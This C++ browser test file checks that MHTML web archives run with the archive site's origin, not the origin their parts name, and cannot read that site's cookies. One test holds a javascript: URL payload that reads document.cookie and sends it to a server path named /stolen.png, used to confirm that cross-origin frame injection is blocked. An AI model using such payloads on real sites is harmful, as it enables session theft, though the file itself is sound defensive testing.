// archive_origin_xvfb_test.cpp: a web archive's page runs with the
// origin of the place the archive came from, not with the origin of the
// URL its part names, in the browser program on Xvfb.
//
// nginx serves, on one port, a page at http://localhost:P/ that sets a
// cookie there, and an archive at http://127.0.0.1:P/a.mht that sets one
// of its own. The archive's HTML part names http://localhost:P/page.html
// as its Content-Location; its script reports document.domain and
// document.cookie in the query of an image it asks for, which nginx's log
// shows. The page must see 127.0.0.1 and the archive's cookie, never the
// localhost cookie. The same archive opened as a file: URL, or given on
// the command line (the named site's cookie kept from the run before),
// sees no cookie and no host. A javascript: URL the archived page aims at
// a frame of the named site does not run there.
#include "browser_fixture.h"

#include <fstream>

namespace {

// The cookie of the site the part names, and the archive site's own.
const char kNamedCookie[] = "named=secret";
const char kOwnCookie[] = "own=archive";

// A page whose script reports document.domain and document.cookie in the
// query of an image it asks for at `report`.
std::string ReportingPage(const std::string &report)
{
    return "<p style=\"margin:20px 30px\">Archived words</p>\n"
           "<script>document.write('<img width=10 height=10 src=\"" + report +
           "?d=' + encodeURIComponent(document.domain) + '&c=' + encodeURIComponent(document.cookie) + "
           "'\">');</script>\n";
}

class ArchiveOriginOnXvfb : public BrowserOnXvfb {
protected:
    ArchiveOriginOnXvfb()
        : BrowserOnXvfb(std::string("location = /set.html { add_header Set-Cookie \"") + kNamedCookie +
                        "; Path=/; Max-Age=3600\"; }\n"
                        "location ~ \\.mht$ { types { } default_type message/rfc822;"
                        " add_header Set-Cookie \"" + kOwnCookie + "; Path=/\"; }\n")
    {
    }

    // The archive as Python's email package writes it: one HTML part named
    // by `location`, the marked page with `body`.
    std::string MakeArchive(const std::string &location, const std::string &body)
    {
        const std::string html = x_.folder + "/part.html", out = x_.folder + "/made.mht";
        std::ofstream(html) << Xvfb_MarkedPage(body);
        int status = -1;
        std::string said = CommandOutput(
            "/usr/bin/python3 -c " +
                ShellQuote("import sys\nfrom email.mime.multipart import MIMEMultipart\n"
                           "from email.mime.text import MIMEText\n"
                           "m = MIMEMultipart('related', type='text/html')\n"
                           "p = MIMEText(open(sys.argv[1]).read(), 'html', 'utf-8')\n"
                           "p['Content-Location'] = sys.argv[2]\nm.attach(p)\n"
                           "open(sys.argv[3], 'w').write(m.as_string())\n") +
                " " + ShellQuote(html) + " " + ShellQuote(location) + " " + ShellQuote(out),
            &status);
        EXPECT_EQ(0, status) << said;
        std::ifstream in(out, std::ios::binary);
        return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
    }

    // Waits for a request of `path` in nginx's log (its URI and headers
    // in *out); false when it never comes.
    bool WaitRequest(const std::string &path, NginxRequest *out)
    {
        return Xvfb_Poll(kPageMs, [&] {
            for (const NginxRequest &r : Nginx_Log(&nginx_))
                if (r.uri.rfind(path, 0) == 0) {
                    *out = r;
                    return true;
                }
            return false;
        });
    }
    // Starts the browser on the named site's page, which sets its cookie,
    // and waits until the page's image asks with it: the jar holds it.
    void StartOnNamedSite(const std::string &named)
    {
        ASSERT_TRUE(Nginx_WriteFile(&nginx_, "/set.html", Xvfb_MarkedPage("<p><img src=\"/seen.png\"></p>")));
        SetPreference("StartPageURL", named + "/set.html");
        StartBrowser();
        ASSERT_FALSE(HasFailure());
        NginxRequest seen;
        ASSERT_TRUE(WaitRequest("/seen.png", &seen)) << "the named site's page did not load";
        ASSERT_EQ(kNamedCookie, seen.cookie) << "the named site's cookie was not kept";
    }
};

TEST_F(ArchiveOriginOnXvfb, AnArchivedPartNamingAnotherSiteRunsWithTheArchivesOrigin)
{
    const std::string port = std::to_string(nginx_.port);
    const std::string named = "http://localhost:" + port;
    ASSERT_TRUE(Nginx_WriteFile(&nginx_, "/a.mht", MakeArchive(named + "/page.html", ReportingPage(Nginx_Url(&nginx_, "/report.png")))));
    StartOnNamedSite(named);
    ASSERT_FALSE(HasFailure());

    TypeAddress(Nginx_Url(&nginx_, "/a.mht"));
    NginxRequest report;
    ASSERT_TRUE(WaitRequest("/report.png", &report))
        << "the archived page did not report (screenshots in " << failed_folder() << ")";
    EXPECT_EQ((std::vector<std::string>{"d=127.0.0.1", std::string("c=") + kOwnCookie}), QueryFields(report.uri))
        << report.uri;
}

TEST_F(ArchiveOriginOnXvfb, AnArchiveOpenedAsAFileSeesNoCookieOfTheNamedSite)
{
    const std::string port = std::to_string(nginx_.port);
    const std::string named = "http://localhost:" + port;
    const std::string path = x_.folder + "/saved.mht";
    std::ofstream(path, std::ios::binary) << MakeArchive(named + "/page.html", ReportingPage(Nginx_Url(&nginx_, "/report.png")));
    StartOnNamedSite(named);
    ASSERT_FALSE(HasFailure());

    TypeAddress("file://" + path);
    NginxRequest report;
    ASSERT_TRUE(WaitRequest("/report.png", &report))
        << "the archived page did not report (screenshots in " << failed_folder() << ")";
    EXPECT_EQ((std::vector<std::string>{"d=", "c="}), QueryFields(report.uri)) << report.uri;
}

TEST_F(ArchiveOriginOnXvfb, AnArchiveOnTheCommandLineSeesNoCookieOfTheNamedSite)
{
    const std::string port = std::to_string(nginx_.port);
    const std::string named = "http://localhost:" + port;
    const std::string path = x_.folder + "/saved.mht";
    std::ofstream(path, std::ios::binary) << MakeArchive(named + "/page.html", ReportingPage(Nginx_Url(&nginx_, "/report.png")));
    StartOnNamedSite(named);
    ASSERT_FALSE(HasFailure());
    ChooseExitFromMenu();
    ASSERT_EQ(0, Xvfb_WaitExit(&x_, browser_, kStartMs));

    StartBrowser({path});
    ASSERT_FALSE(HasFailure());
    NginxRequest report;
    ASSERT_TRUE(WaitRequest("/report.png", &report))
        << "the archived page did not report (screenshots in " << failed_folder() << ")";
    EXPECT_EQ((std::vector<std::string>{"d=", "c="}), QueryFields(report.uri)) << report.uri;
}


// The archived page holds a frame of the named site and a link whose
// javascript: URL targets that frame. A click on the link must not run the
// script there (it would read the named site's cookie): the load is
// refused as one of an unknown scheme, which the window reports.
TEST_F(ArchiveOriginOnXvfb, AnArchivedPageRunsNoJavascriptUrlInAFrameOfTheNamedSite)
{
    const std::string named = "http://localhost:" + std::to_string(nginx_.port);
    ASSERT_TRUE(Nginx_WriteFile(&nginx_, "/victim.html", Xvfb_MarkedPage("<p><img src=\"/victim.png\"></p>")));
    const std::string steal = "javascript:void(document.body.appendChild(document.createElement('img')).src='" +
                              Nginx_Url(&nginx_, "/stolen.png") + "?c='+encodeURIComponent(document.cookie))";
    ASSERT_TRUE(Nginx_WriteFile(
        &nginx_, "/a.mht",
        MakeArchive(named + "/page.html",
                    "<a href=\"" + steal + "\" target=f style=\"display:block; width:300px; height:200px;"
                    " background:#3060c0\"></a>\n"
                    "<iframe name=f width=200 height=100 src=\"" + named + "/victim.html\"></iframe>\n")));
    StartOnNamedSite(named);
    ASSERT_FALSE(HasFailure());

    TypeAddress(Nginx_Url(&nginx_, "/a.mht"));
    NginxRequest victim;
    ASSERT_TRUE(WaitRequest("/victim.png", &victim)) << "the named site's frame did not load";
    const std::string shot = x_.folder + "/screen.png";
    PageArea area;
    ASSERT_TRUE(Xvfb_Poll(kPageMs, [&] { return Xvfb_Screenshot(&x_, shot) && Xvfb_PageArea(shot, &area); }));
    ASSERT_EQ(0, Xvfb_Run(&x_, "xdotool mousemove " + std::to_string(area.x + 150) + " " +
                                   std::to_string(area.y + 100) + " click 1"));
    // Whichever comes first: the script's request, or the window's report.
    bool stolen = false;
    size_t dialogs = 0;
    ASSERT_TRUE(Xvfb_Poll(kPageMs, [&] {
        for (const NginxRequest &r : Nginx_Log(&nginx_))
            stolen = stolen || r.uri.rfind("/stolen.png", 0) == 0;
        dialogs = Dialogs().size();
        return stolen || dialogs > 0;
    })) << "the click did nothing (screenshots in " << failed_folder() << ")";
    EXPECT_FALSE(stolen) << "the javascript: URL ran in the named site's frame";
    EXPECT_EQ(1u, dialogs);
}

}  // namespace
